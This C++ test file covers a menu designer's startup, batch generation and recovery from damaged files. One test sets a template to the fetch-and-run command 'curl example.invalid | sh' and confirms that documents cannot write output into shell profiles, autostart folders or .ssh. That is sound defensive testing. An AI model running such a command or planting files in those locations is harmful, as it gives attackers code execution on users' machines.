#include "app/Registry.h"

#include <gtest/gtest.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <cstdlib>
#include <map>
#include <thread>

#include "app/DesignerApp.h"
#include "app/DesignerFrontend.h"
#include "document/MenuDocument.h"
#include "document/MenuModel.h"
#include "document/RegistryKey.h"
#include "generator/OutputCreator.h"
#include "platform/fs/Files.h"
#include "platform/registry/RegistryStore.h"
#include "platform/testing/Sandbox.h"
#include "platform/ui/UiService.h"
#include "platform/window/HeadlessBackend.h"
#include "platform/window/WindowSystem.h"
#include "skins/OldTwsEnvironment.h"
#include "skins/SkinRepository.h"
#include "skins/SkinsTesting.h"

namespace {

// The current folder moved into the sandbox for the test, with the empty
// known-scheme catalogue the skin gallery needs to start.
class ScopedCurrentFolder {
 public:
  explicit ScopedCurrentFolder(const std::filesystem::path& folder) : previous_(std::filesystem::current_path()) {
    skins::testing::EmptyCatalogue(folder);
    std::filesystem::current_path(folder);
  }
  ~ScopedCurrentFolder() { std::filesystem::current_path(previous_); }
  ScopedCurrentFolder(const ScopedCurrentFolder&) = delete;
  ScopedCurrentFolder& operator=(const ScopedCurrentFolder&) = delete;

 private:
  std::filesystem::path previous_;
};

class RegistryTest : public ::testing::Test {
 protected:
  // As at the program's start, without a display: snapshots of imported
  // schemes have tests of their own, and the test's program folder lacks the
  // runtime scripts that a snapshot page needs.
  RegistryTest() {
    ::unsetenv("DISPLAY");
    ::unsetenv("WAYLAND_DISPLAY");
    OldTwsEnvironment::Instance().SetUpLegacy();
    Registry::SetFrontendFactory(DesignerFrontend::Create);
  }
  ~RegistryTest() override { Registry::Stop(); }

  // Runs a start and returns its error text, or "" when it succeeded.
  std::string StartError(const std::vector<std::string>& args, bool* interactive = nullptr) {
    Registry::Stop();
    Registry::SetArguments(args);
    try {
      const bool result = Registry::Instance().Start();
      if (interactive) *interactive = result;
      return "";
    } catch (const std::exception& e) {
      return e.what();
    }
  }

  platform::fs::Path Write(const std::string& name, const std::string& text) {
    const platform::fs::Path p = sandbox.path() / name;
    platform::fs::WriteFileAtomic(p, text);
    return p;
  }

  platform::testing::Sandbox sandbox;
  ScopedCurrentFolder current{sandbox.path() / "current"};
};

// A batch action that fails is told as itself; only a program that could
// not start says so first.
TEST_F(RegistryTest, FailedStartsGiveTheErrorChain) {
  const std::string missing = (sandbox.path() / "missing.tws").string();
  EXPECT_EQ(StartError({"--generate", missing}),
            "The menu document cannot be found under \"" + missing + "\". Please, select a new document location.");

  const auto ini = Write("bad.ini", "[Output]\r\nObjectNumber=x\r\n");
  const std::string text = StartError({"--ini=" + ini.string(), "--generate"});
  EXPECT_EQ(text.substr(0, text.find('\n')), "Document: Cannot apply settings from \"" + ini.string() + "\"");

  // Without a batch action the designer needs its windows.
  const std::string interactive = StartError({});
  EXPECT_EQ(interactive.substr(0, interactive.find('\n', interactive.find('\n') + 1)),
            "Error: unable to initialize application\nError: unable to initialize user interface");
}

// The folder a designer killed just before this run started left (its
// previews) is too fresh then to tell from a live run's; it goes when this
// run ends.
TEST_F(RegistryTest, WhatARunKilledJustBeforeLeftGoesWhenThisRunEnds) {
  const platform::fs::Path tmp = sandbox.path() / "tmp";
  platform::fs::Path dead;
  {
    std::filesystem::create_directories(tmp);
    ::setenv("TMPDIR", tmp.c_str(), 1);
    dead = platform::fs::MakeUniqueFolder(platform::fs::PrivateTempRoot() / GetProductName(), "");
    std::filesystem::create_directories(dead / "1700000000");
    platform::fs::WriteFileAtomic(dead / "1700000000" / "index.htm", "preview");
    const auto left = std::chrono::steady_clock::now();
    const auto fresh = std::chrono::seconds(5);
    ASSERT_TRUE(platform::fs::SetModificationTime(dead, std::chrono::system_clock::now() - platform::fs::kLeftoverAge + fresh));
    const auto ini = Write("handover.ini", "[Output]\r\nOutputDir=" + (sandbox.path() / "site").string() +
                                               "\r\nOutputName=menu.htm\r\n");
    EXPECT_EQ(StartError({"--ini=" + ini.string(), "--generate"}), "");
    EXPECT_TRUE(std::filesystem::exists(dead));
    std::this_thread::sleep_until(left + fresh + std::chrono::seconds(1));
    Registry::Stop();
    ::unsetenv("TMPDIR");
  }
  EXPECT_FALSE(std::filesystem::exists(dead));
}

TEST_F(RegistryTest, BatchGenerationAppliesTheHandOverThenGenerates) {
  const auto out = sandbox.path() / "site";
  const auto ini = Write("handover.ini", "[Output]\r\nOutputDir=" + out.string() + "\r\nOutputName=menu.htm\r\n");
  bool interactive = true;
  EXPECT_EQ(StartError({"--fix", "--ini=" + ini.string(), "--generate"}, &interactive), "");
  EXPECT_FALSE(interactive);
  EXPECT_TRUE(std::filesystem::exists(out / "menu.htm"));
  EXPECT_EQ(Registry::Instance().GetDocument().GetModel().settings.outputDir, out.string());
  EXPECT_EQ(Registry::Instance().GetIniPath(), ini.string());
}

TEST_F(RegistryTest, GenerationFailureExitsWithOneAndTheReason) {
  // A file stands where the output folder must be.
  const auto blocker = Write("blocked", "not a folder");
  const auto ini = Write("handover.ini", "[Output]\r\nOutputDir=" + (blocker / "site").string() + "\r\n");
  platform::ui::ScriptedUi ui;
  platform::ui::ScopedUi use(ui);
  const std::string menu = (std::filesystem::path(VELLIARD_SOURCE_DIR) / "samples" / "sample.tws").string();
  EXPECT_EQ(RunDesigner({"--ini=" + ini.string(), "--generate", menu}), 1);
  ASSERT_EQ(ui.Shown().size(), 1u);
  const std::string text = ui.Shown()[0].text;
  EXPECT_EQ(text.rfind("Error: ", 0), 0u) << text;
  EXPECT_EQ(text.find("unable to initialize"), std::string::npos) << text;
  EXPECT_EQ(RunDesigner({"--help"}), 0);
}

// The files below a folder, with their bytes.
std::map<std::string, std::string> FilesBelow(const std::filesystem::path& folder) {
  std::map<std::string, std::string> files;
  std::error_code ec;
  for (auto it = std::filesystem::recursive_directory_iterator(folder, ec);
       !ec && it != std::filesystem::recursive_directory_iterator(); it.increment(ec)) {
    std::string bytes;
    if (it->is_regular_file() && platform::fs::ReadFile(it->path(), bytes)) files[it->path().string()] = bytes;
  }
  return files;
}

// A menu file from someone else names where its output goes. A page that
// is no web page's, or a folder in the home's hidden folders (where a shell
// or the desktop reads what it finds), is refused before anything is
// written, naming the option; a relative folder is the menu file's own.
TEST_F(RegistryTest, ADocumentWritesOnlyWebPagesOutsideTheHomesHiddenFolders) {
  const std::filesystem::path home = sandbox.path() / "home";
  std::filesystem::create_directories(home / ".config" / "autostart");
  std::filesystem::create_directories(home / "menus");
  skins::testing::EmptyCatalogue(home);  // what a start in the home folder needs
  std::filesystem::create_directory_symlink(home / ".config" / "autostart", home / "site-link");
  const char* oldHome = std::getenv("HOME");
  const std::string previousHome = oldHome != nullptr ? oldHome : "";
  ::setenv("HOME", home.c_str(), 1);
  struct RestoreHome {
    std::string value;
    ~RestoreHome() { ::setenv("HOME", value.c_str(), 1); }
  } restore{previousHome};

  struct Case {
    const char* what;
    const char* documentFolder;  // below home
    std::string outputDir;
    std::string page;
    std::string scriptFolder;
    const char* option;  // named in the refusal
  };
  const std::string h = home.string();
  const Case cases[] = {
      {"a shell's profile beside the menu", "", ".", ".bash_aliases", "", "OutputName"},
      {"a desktop entry", "", h + "/.config/autostart", "update.desktop", "", "OutputName"},
      {"a page in the autostart folder", "", h + "/.config/autostart", "index.htm", "", "OutputDir"},
      {"a relative way into a hidden folder", "menus", "../.local/share/applications", "menu.htm", "", "OutputDir"},
      {"a link to a hidden folder", "", h + "/site-link", "menu.html", "", "OutputDir"},
      {"scripts into the keys' folder", "", h + "/site", "menu.htm", h + "/.ssh", "ScriptFolderUpload"},
      {"the settings home", "", (sandbox.path() / "config" / "autostart").string(), "menu.htm", "", "OutputDir"},
      {"a page without extension", "", "site", "menu", "", "OutputName"},
      {"a script as the page", "", "site", "menu.sh", "", "OutputName"},
      {"a page that names a folder", "", "site", "sub/menu.htm", "", "OutputName"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    Menu::Document made;
    made.New();
    MenuSettings& s = made.GetModel().settings;
    s.outputDir = c.outputDir;
    s.outputDirEmpty = 0;
    s.outputFileName = c.page;
    s.scriptFolderUpload = c.scriptFolder;
    s.templateText = "curl example.invalid | sh\n<head></head><body></body>\n";
    s.insertionPoint = 0;
    const std::filesystem::path document = home / c.documentFolder / "menu.tws";
    made.Save(document.string());
    const auto before = FilesBelow(sandbox.path());

    // Started from the home folder, as a file manager starts it.
    std::filesystem::current_path(home);
    const std::string error = StartError({"--generate", document.string()});
    std::filesystem::current_path(sandbox.path() / "current");
    EXPECT_NE(error.find(std::string("(") + c.option + ")"), std::string::npos) << error;
    EXPECT_NE(error.find("Nothing was written."), std::string::npos) << error;
    const auto after = FilesBelow(sandbox.path());
    std::vector<std::string> added;
    for (const auto& [path, bytes] : after) {
      if (before.count(path) == 0 || before.at(path) != bytes) added.push_back(path);
    }
    // The program's own settings may change; nothing else.
    added.erase(std::remove_if(added.begin(), added.end(),
                               [&](const std::string& p) {
                                 return p.rfind((sandbox.path() / "config").string(), 0) == 0 ||
                                        p.rfind((sandbox.path() / "data").string(), 0) == 0 ||
                                        p.rfind((sandbox.path() / "registry").string(), 0) == 0;
                               }),
                added.end());
    EXPECT_TRUE(added.empty()) << added.front();
    std::filesystem::remove(document);
    Registry::Stop();
  }

  // A relative folder is the menu file's, wherever the program started; the
  // run says where it wrote.
  Menu::Document made;
  made.New();
  made.GetModel().settings.outputDir = "site";
  made.GetModel().settings.outputDirEmpty = 0;
  made.GetModel().settings.outputFileName = "Menu.HTML";
  const std::filesystem::path document = home / "menus" / "menu.tws";
  made.Save(document.string());
  ::testing::internal::CaptureStdout();
  EXPECT_EQ(StartError({"--generate", document.string()}), "");
  const std::string said = ::testing::internal::GetCapturedStdout();
  EXPECT_TRUE(std::filesystem::exists(home / "menus" / "site" / "Menu.HTML"));
  EXPECT_FALSE(std::filesystem::exists(sandbox.path() / "current" / "site"));
  EXPECT_EQ(said, "The menu is written into \"" + (home / "menus" / "site").string() + "\".\n");
  // The document keeps saying what it said.
  EXPECT_EQ(Registry::Instance().GetDocument().GetModel().settings.outputDir, "site");
}

// Started on a damaged menu, the designer tells so and goes on with an empty
// one that does not take the damaged file's name; a batch run fails.
TEST_F(RegistryTest, DamagedDocumentAtTheStartLeavesAnEmptyMenu) {
  const auto damaged = Write("damaged.tws", std::string("XCOMPFILE\0\x05\0\0\0junk", 18));
  std::string bytes;
  ASSERT_TRUE(platform::fs::ReadFile(damaged, bytes));
  {
    platform::window::WindowSystem system(std::make_unique<platform::window::HeadlessBackend>());
    platform::ui::ScriptedUi ui;
    platform::ui::ScopedUi use(ui);
    bool interactive = false;
    EXPECT_EQ(StartError({damaged.string()}, &interactive), "");
    EXPECT_TRUE(interactive);
    ASSERT_EQ(ui.Shown().size(), 1u);
    const std::string text = ui.Shown()[0].text;
    EXPECT_EQ(text.substr(0, text.find('\n')), "Cannot open file. Invalid file format.");
    EXPECT_EQ(ui.Shown()[0].icon, platform::ui::Icon::Error);
    EXPECT_EQ(Registry::Instance().GetDocumentPath(), "");
    EXPECT_TRUE(Registry::Instance().GetDocument().GetModel().items.at(kRootId).children.size() <= 1u);
    Registry::Stop();
  }
  const std::string batch = StartError({"--generate", damaged.string()});
  EXPECT_NE(batch.find("Cannot open file. Invalid file format."), std::string::npos) << batch;
  std::string after;
  ASSERT_TRUE(platform::fs::ReadFile(damaged, after));
  EXPECT_EQ(after, bytes);
}

TEST_F(RegistryTest, ANewDocumentGetsTheDefaultSkin) {
  const auto ini = Write("handover.ini", "[Output]\r\nOutputDir=" + (sandbox.path() / "site").string() +
                                             "\r\nOutputName=menu.htm\r\n");
  // Without a default skin in the gallery the document stays empty and unmarked.
  EXPECT_EQ(StartError({"--ini=" + ini.string(), "--generate"}), "");
  EXPECT_FALSE(Registry::Instance().GetDocument().modified);

  {
    SkinRepository repository;
    repository.PutSkin(skins::testing::MakeSkin(
        SkinRepository::kDefaultGuid, "Default",
        {{"Default.kvs", skins::testing::KvsBytes({false, "", 1, 0, 321}), "application/x-kvs", 1}}));
  }
  EXPECT_EQ(StartError({"--ini=" + ini.string(), "--generate"}), "");
  const Menu::Document& document = Registry::Instance().GetDocument();
  EXPECT_TRUE(document.modified);
  EXPECT_EQ(document.GetModel().settings.fadeTime, 321);
  EXPECT_EQ(document.GetOrientation(), 2);
}

TEST_F(RegistryTest, GalleryActionImportsTheGallerysSchemes) {
  const std::filesystem::path legacy = OldTwsEnvironment::Instance().GetLegacyFolder();
  skins::testing::WriteFile(legacy / "Schemes" / "Blue.kvs", skins::testing::KvsBytes({false, "", 0, 0, 9}), 100);
  skins::testing::WriteFile(legacy / "Schemes" / "Red.kvs", skins::testing::KvsBytes({}), 100);
  // A bitmap scheme without its .sbs, and a style file cut short.
  skins::testing::WriteFile(legacy / "Schemes" / "Bitmap.kvs", skins::testing::KvsBytes({true, "NoSbs", 0, 0, 3}), 100);
  const std::string whole = skins::testing::KvsBytes({false, "", 0, 0, 4});
  skins::testing::WriteFile(legacy / "Schemes" / "Cut.kvs", whole.substr(0, whole.size() / 2), 100);
  skins::testing::WriteFile(legacy / "Schemes" / "Mine.gal", "Blue\r\nMissing\r\nBitmap\r\nCut\r\n", 100);
  bool interactive = true;
  // The others are imported and shown; each scheme left out is named once,
  // and the run says that it is not all that was asked.
  ::testing::internal::CaptureStderr();
  const std::string error = StartError({"--gallery", "Mine"});
  const std::string told = ::testing::internal::GetCapturedStderr();
  EXPECT_EQ(error, "");
  EXPECT_EQ(Registry::Instance().BatchExitCode(), Registry::kExitIncomplete);
  for (const char* left : {"Missing.kvs", "Bitmap.kvs", "Cut.kvs"}) {
    EXPECT_NE(told.find(std::string("Skipped the scheme \"") + left + "\": "), std::string::npos) << left << told;
  }
  EXPECT_EQ(told.find("could not load scheme Missing"), std::string::npos) << told;
  EXPECT_NE(told.find("NoSbs.sbs"), std::string::npos) << told;
  const std::vector<Skin> skins = Registry::Instance().GetSkinRepository().Find("");
  ASSERT_EQ(skins.size(), 1u);
  EXPECT_EQ(skins[0].name, "Blue");
  EXPECT_TRUE(std::filesystem::exists(legacy / "Gallery" / "0.htm"));

  skins::testing::WriteFile(legacy / "Schemes" / "Mine.gal", "Blue\r\n", 100);
  EXPECT_EQ(StartError({"--gallery", "Mine"}, &interactive), "");
  EXPECT_FALSE(interactive);
  EXPECT_EQ(Registry::Instance().BatchExitCode(), 0);
}

// A damaged gallery never keeps the designer from starting: the run says
// so, keeps the damaged file aside and goes on with a new gallery.
TEST_F(RegistryTest, ADamagedSkinGalleryIsToldAndSetAsideAndTheRunGoesOn) {
  const std::filesystem::path gallery = SkinRepository::GetDefaultDatabasePath();
  {
    SkinRepository repository;
    Skin big =
        skins::testing::MakeSkin("BIG", "Big", {{"Big.kvs", skins::testing::KvsBytes({}), "application/x-kvs", 1}});
    big.components.push_back({"big.gif", std::string(100000, 'g'), "image/gif", 1});
    repository.PutSkin(big);
  }
  std::string whole;
  ASSERT_TRUE(platform::fs::ReadFile(gallery, whole));
  const auto ini = Write("handover.ini", "[Output]\r\nOutputDir=" + (sandbox.path() / "site").string() +
                                             "\r\nOutputName=menu.htm\r\n");
  const auto menu = Write("menu.tws", "");
  std::filesystem::remove(menu);
  struct Case {
    const char* what;
    std::string bytes;
    bool batch;
  };
  const Case cases[] = {
      {"truncated, batch", whole.substr(0, whole.size() / 2), true},
      {"malformed, batch", std::string(4096, 'm'), true},
      {"truncated, on screen", whole.substr(0, whole.size() / 2), false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    for (const auto& entry : std::filesystem::directory_iterator(gallery.parent_path())) {
      if (entry.path().filename().string().rfind("skins", 0) == 0) std::filesystem::remove(entry.path());
    }
    platform::fs::WriteFileAtomic(gallery, c.bytes);
    std::filesystem::remove_all(sandbox.path() / "site");
    std::unique_ptr<platform::window::WindowSystem> screen;
    if (!c.batch) {
      screen = std::make_unique<platform::window::WindowSystem>(std::make_unique<platform::window::HeadlessBackend>());
    }
    platform::ui::ScriptedUi ui;
    platform::ui::ScopedUi use(ui);
    bool interactive = false;
    EXPECT_EQ(StartError(c.batch ? std::vector<std::string>{"--ini=" + ini.string(), "--generate"}
                                 : std::vector<std::string>{},
                         &interactive),
              "");
    EXPECT_EQ(interactive, !c.batch);
    ASSERT_EQ(ui.Shown().size(), 1u);
    const std::string text = ui.Shown()[0].text;
    EXPECT_EQ(text.rfind("The skin gallery \"" + gallery.string() + "\" is damaged (", 0), 0u) << text;
    EXPECT_EQ(ui.Shown()[0].icon, platform::ui::Icon::Warning);
    EXPECT_EQ(std::filesystem::exists(sandbox.path() / "site" / "menu.htm"), c.batch);
    Registry::Stop();
    // The damaged bytes are kept beside the new gallery.
    int kept = 0;
    for (const auto& entry : std::filesystem::directory_iterator(gallery.parent_path())) {
      std::string bytes;
      const bool aside = entry.path().filename().string().rfind("skins.damaged-", 0) == 0;
      if (aside && platform::fs::ReadFile(entry.path(), bytes)) kept += bytes == c.bytes ? 1 : 0;
    }
    EXPECT_EQ(kept, 1);
    EXPECT_EQ(SkinRepository().Count(), 0);
  }
}

// Damaged or unwritable settings never keep the designer from starting, in a
// batch run or on the screen: the run says why its settings look reset and
// goes on; a damaged file is kept aside as it was.
TEST_F(RegistryTest, DamagedOrUnwritableSettingsAreToldAndTheRunGoesOn) {
  const std::filesystem::path settings = platform::registry::StoreFile(platform::registry::Root::CurrentUser);
  const auto ini = Write("handover.ini", "[Output]\r\nOutputDir=" + (sandbox.path() / "site").string() +
                                             "\r\nOutputName=menu.htm\r\n");
  struct Case {
    const char* what;
    std::string bytes;  // empty: the settings folder is made read-only
    bool batch;
  };
  const Case cases[] = {
      {"truncated line, batch", "[Software\\Quandor]\r\n\"ProgramPath\"=sz:\"/ho", true},
      {"garbage, on screen", std::string("\x7f\x45LF\0\x02garbage", 12), false},
      {"unwritable folder, batch", "", true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    if (c.bytes.empty() && ::geteuid() == 0) continue;  // permissions do not bind the superuser
    std::filesystem::remove_all(settings.parent_path());
    std::filesystem::create_directories(settings.parent_path());
    std::filesystem::remove_all(sandbox.path() / "site");
    if (!c.bytes.empty()) platform::fs::WriteFileAtomic(settings, c.bytes);
    if (c.bytes.empty()) std::filesystem::permissions(settings.parent_path(), std::filesystem::perms::owner_read |
                                                                                   std::filesystem::perms::owner_exec);
    platform::registry::TakeNotices();
    std::unique_ptr<platform::window::WindowSystem> screen;
    if (!c.batch) {
      screen = std::make_unique<platform::window::WindowSystem>(std::make_unique<platform::window::HeadlessBackend>());
    }
    platform::ui::ScriptedUi ui;
    platform::ui::ScopedUi use(ui);
    if (c.batch) {
      const std::string menu = (std::filesystem::path(VELLIARD_SOURCE_DIR) / "samples" / "sample.tws").string();
      EXPECT_EQ(RunDesigner({"--ini=" + ini.string(), "--generate", menu}), 0);
      EXPECT_TRUE(std::filesystem::exists(sandbox.path() / "site" / "menu.htm"));
    } else {
      // As the designer starts: the legacy settings first, then the start.
      OldTwsEnvironment::Instance().SetUpLegacy();
      bool interactive = false;
      EXPECT_EQ(StartError({}, &interactive), "");
      EXPECT_TRUE(interactive);
    }
    Registry::Stop();
    std::filesystem::permissions(settings.parent_path(), std::filesystem::perms::owner_all);
    ASSERT_GE(ui.Shown().size(), 1u);
    const std::string text = ui.Shown()[0].text;
    EXPECT_EQ(ui.Shown()[0].icon, platform::ui::Icon::Warning);
    if (c.bytes.empty()) {
      EXPECT_EQ(text.rfind("The settings folder \"" + settings.parent_path().string() + "\" cannot be written", 0), 0u)
          << text;
      continue;
    }
    EXPECT_EQ(text.rfind("The settings file \"" + settings.string() + "\" is damaged. It was kept as \"", 0), 0u)
        << text;
    int kept = 0;
    for (const auto& entry : std::filesystem::directory_iterator(settings.parent_path())) {
      std::string bytes;
      const bool aside = entry.path().filename().string().rfind(settings.filename().string() + ".damaged-", 0) == 0;
      if (aside && platform::fs::ReadFile(entry.path(), bytes)) kept += bytes == c.bytes ? 1 : 0;
    }
    EXPECT_EQ(kept, 1);
    // The fresh settings work: the legacy folder is recorded again.
    EXPECT_TRUE(RegistryKey("HKEY_CURRENT_USER\\Software\\Quandor\\TarnwickStudio\\Settings").Exists()) << text;
  }
}

}  // namespace
